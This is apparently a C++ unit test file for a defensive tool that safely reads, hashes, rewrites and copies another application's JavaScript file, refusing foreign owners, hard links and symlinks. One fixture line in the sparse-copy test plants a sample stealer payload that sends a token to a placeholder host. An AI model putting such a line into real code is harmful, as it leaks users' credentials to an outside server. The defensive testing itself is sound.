/*
 * Exercises the functions that read, hash, rewrite, copy and date another program's file for a
 * given person. Each test plants files by their Windows path with Put, calls the functions under
 * test, and checks the outcome through the fixture's Read or straight on the host file that Host
 * names. Refusals count as much as successes: a foreign owner, a second hard link or a link in the
 * file's place must be turned down, and a refused rewrite must leave the old text. The remaining
 * tests pin the size limits, the read-only attribute, holes in copies and the last write time.
 */
#include "baits/appfiles.h"


#include <filesystem>
#include <fstream>
#include <string>

#include <gtest/gtest.h>

#include "baits/testing/person_fixture.h"
#include "platform/testing/host_files.h"
#include "base/sha256.h"
#include "platform/account.h"
#include "platform/ntfile.h"
#include "platform/secinfo.h"
#include "platform/testing/matchers.h"

namespace veq::baits {
namespace {

namespace p = platform;
using ::veq::testing::IsOk;

class AppFilesTest : public testing::PersonFixture {
 protected:
  // The skip comes from SetUp, so without root the test bodies don't run at all; their Put calls
  // hand files to other uids.
  void SetUp() override {
    PersonFixture::SetUp();
    if (!veq::testing::RunningAsRoot()) GTEST_SKIP() << "owners of other people's files need root (chown)";
  }
  const std::string code = "C:\\Users\\alex\\AppData\\Roaming\\chat\\core\\index.js";
};

TEST_F(AppFilesTest, OwnersTheAppFileMayHave) {
  struct Case {
    const char* name;
    unsigned uid;
    const char* storedOwner;  // "" = the Linux owner alone
    bool readable;
  };
  // The LocalSystem and Administrators rows share uid 0 and differ only in the stored owner SID,
  // so both ways of recording an owner are covered.
  const Case cases[] = {
      {"the person", kAlex, "", true},
      {"LocalSystem", 0, "", true},
      {"the Administrators group", 0, "S-1-5-32-544", true},
      {"another person", kSam, "", false},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    Put(code, "module.exports = 1;", c.uid);
    if (*c.storedOwner) {
      p::SecurityDescriptor sd;
      sd.owner = *p::Sid::Parse(c.storedOwner);
      ASSERT_TRUE(p::SetNamedSecurityInfo(code, p::SeObjectType::FileObject, p::kOwnerSecurityInformation, sd));
    }
    // All three calls run before any check. `read` and `hash` therefore describe the first text,
    // while Read(code) further down sees what the rewrite left.
    auto read = ReadAppFile(code, 1000, alex);
    auto hash = HashAppFile(code, alex);
    auto put = RewriteAppFile(code, "module.exports = 2;", alex);
    if (c.readable) {
      ASSERT_THAT(read, IsOk());
      EXPECT_EQ(*read, "module.exports = 1;");
      ASSERT_THAT(hash, IsOk());
      EXPECT_EQ(*hash, Sha256Hex("module.exports = 1;"));
      ASSERT_THAT(put, IsOk());
      EXPECT_EQ(Read(code), "module.exports = 2;");
      // A rewrite must keep the owner. The test runs as root, so a file created afresh would
      // belong to uid 0, which the kAlex row would catch.
      EXPECT_EQ(OwnerUid(code), c.uid);
    } else {
      ASSERT_FALSE(read);
      EXPECT_TRUE(Blocked(read.error()));
      EXPECT_EQ(BlockedWhy(read.error()), "the file was given to another owner");
      EXPECT_FALSE(hash);
      EXPECT_FALSE(put);
      EXPECT_EQ(Read(code), "module.exports = 1;");
    }
    // The next Put then creates the file instead of writing into one that has this row's owner.
    std::filesystem::remove(Host(code));
  }
}

TEST_F(AppFilesTest, WordsForBlockedFiles) {
  Put("C:\\Users\\alex\\elsewhere.js", "x");
  Put(code, "x");
  HardLink(code, "C:\\Users\\alex\\second.js");
  auto hard = ReadAppFile(code, 100, alex);
  ASSERT_FALSE(hard);
  // The path has to be free before the link can take it; the hard link's error is already held in
  // `hard`.
  std::filesystem::remove(Host(code));
  Link("C:\\Users\\alex\\elsewhere.js", code);
  auto link = ReadAppFile(code, 100, alex);
  ASSERT_FALSE(link);
  struct Case {
    const char* name;
    std::optional<Error> err;
    bool blocked;
    std::string why;
  };
  // An error that isn't about blocking keeps its own message, and no error gives empty words.
  const Case cases[] = {
      {"no error", std::nullopt, false, ""},
      {"a second name", hard.error(), true, "the file was given a second name (a hard link)"},
      {"a link", link.error(), true, "the file was made a link to somewhere else"},
      {"anything else", Error("disk on fire"), false, "disk on fire"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    if (c.err) {
      EXPECT_EQ(Blocked(*c.err), c.blocked);
    }
    EXPECT_EQ(BlockedWhy(c.err), c.why);
  }
}

TEST_F(AppFilesTest, ReadAndHashLimits) {
  Put(code, std::string(100, 'x'));
  // The limit is inclusive: 100 bytes pass with a limit of 100 and fail with 99.
  EXPECT_TRUE(ReadAppFile(code, 100, alex));
  auto over = ReadAppFile(code, 99, alex);
  ASSERT_FALSE(over);
  EXPECT_EQ(over.error(), errTooBig());

  Put(code, "");
  EXPECT_EQ(HashAppFile(code, alex), "e3b0c44298fc1c149afbf4c8996fb92427ae41e4649b934ca495991b7852b855");
  Put(code, "");
  // Sets the length to one byte over 1 GiB without the test writing that much data.
  std::filesystem::resize_file(Host(code), (1LL << 30) + 1);
  auto huge = HashAppFile(code, alex);
  ASSERT_FALSE(huge);
  EXPECT_EQ(huge.error().message(), "bigger than VEQ hashes");
}

TEST_F(AppFilesTest, RewriteClearsReadOnlyOnce) {
  Put(code, "old");
  veq::testing::HostChmod(Host(code), 0444);
  ASSERT_TRUE(RewriteAppFile(code, "new", alex));
  EXPECT_EQ(Read(code), "new");
  // 0200 is the owner's write bit, so the rewrite has cleared read-only and left it cleared.
  EXPECT_NE(veq::testing::HostMode(Host(code)) & 0200, 0u);

  // With a second name nothing is touched, not even the attribute.
  veq::testing::HostChmod(Host(code), 0444);
  HardLink(code, "C:\\Users\\alex\\second.js");
  EXPECT_FALSE(RewriteAppFile(code, "newer", alex));
  EXPECT_EQ(veq::testing::HostMode(Host(code)) & 0222, 0u);
  EXPECT_EQ(Read(code), "new");
}

TEST_F(AppFilesTest, CopyIsByteForByteAcrossPiecesAndReplacesWhatWasThere) {
  std::string body;
  // Counting numbers make a lost, doubled or swapped piece visible. The loop ends at 196,628
  // bytes, three times 64 KiB plus 20, so the last piece is a short one.
  for (int i = 0; body.size() < (3u << 16) + 17; ++i) body += std::to_string(i) + ',';
  Put(code, body);
  const std::string to = "C:\\ProgramData\\copy.js";
  // The old target is 5,000 bytes longer than the new text, so a tail left behind would show in
  // Read(to).
  Put(to, std::string(body.size() + 5000, 'x'), 0);
  auto n = CopyAppFile(code, to, alex);
  ASSERT_THAT(n, IsOk());
  EXPECT_EQ(*n, static_cast<std::int64_t>(body.size()));
  EXPECT_EQ(Read(to), body);
}

// A copy keeps a padded file's holes and is capped by what isn't one: a stealer's file puffed up
// with zeros costs the evidence folder next to nothing, and one full of bytes is refused whole.
TEST_F(AppFilesTest, CopiesAreSparseAndCapped) {
  const std::string to = "C:\\ProgramData\\copy.js";
  const std::string body = "require('https').get('https://x.example/' + token);";
  Put(code, body);
  const std::uintmax_t padded = 128ull << 20;  // more than the cap, all but the head a hole
  std::filesystem::resize_file(Host(code), padded);
  auto n = CopyAppFile(code, to, alex);
  ASSERT_THAT(n, IsOk());
  EXPECT_EQ(static_cast<std::uintmax_t>(*n), padded);
  EXPECT_EQ(std::filesystem::file_size(Host(to)), padded);
  EXPECT_LT(veq::testing::HostAllocated(Host(to)), 1u << 20);
  std::ifstream copied(Host(to), std::ios::binary);
  // One byte longer than the text and filled with '?': the extra byte must come back as zero from
  // the hole, and a short read would leave a '?'.
  std::string head(body.size() + 1, '?');
  copied.read(head.data(), static_cast<std::streamsize>(head.size()));
  EXPECT_EQ(head, body + '\0');

  // About half the length of the padded file that was just accepted, but all of it real bytes, so
  // the cap can't be going by length.
  Put(code, std::string((64u << 20) + 1, 'x'));
  auto full = CopyAppFile(code, to, alex);
  ASSERT_FALSE(full);
  EXPECT_EQ(full.error().message(), "bigger than VEQ copies");
  // The padded copy was still at `to` before this call, so a refusal must not leave an earlier
  // copy there either.
  EXPECT_FALSE(std::filesystem::exists(Host(to)));
}

TEST_F(AppFilesTest, LastWriteTime) {
  EXPECT_FALSE(AppFileChanged(code, alex));
  Put(code, "x");
  auto h = p::OpenForAttributes(code);
  ASSERT_TRUE(h);
  constexpr std::int64_t kWritten = 133000000000000000;
  // The third field is the last write time; by Windows convention a zero in the other time fields
  // leaves those times as they are.
  ASSERT_TRUE(p::SetFileBasicInfo(*h, p::FileBasicInfo{0, 0, kWritten, 0, 0}));
  auto t = AppFileChanged(code, alex);
  ASSERT_TRUE(t);
  EXPECT_EQ(ToFiletime(*t), kWritten);
}

}  // namespace
}  // namespace veq::baits
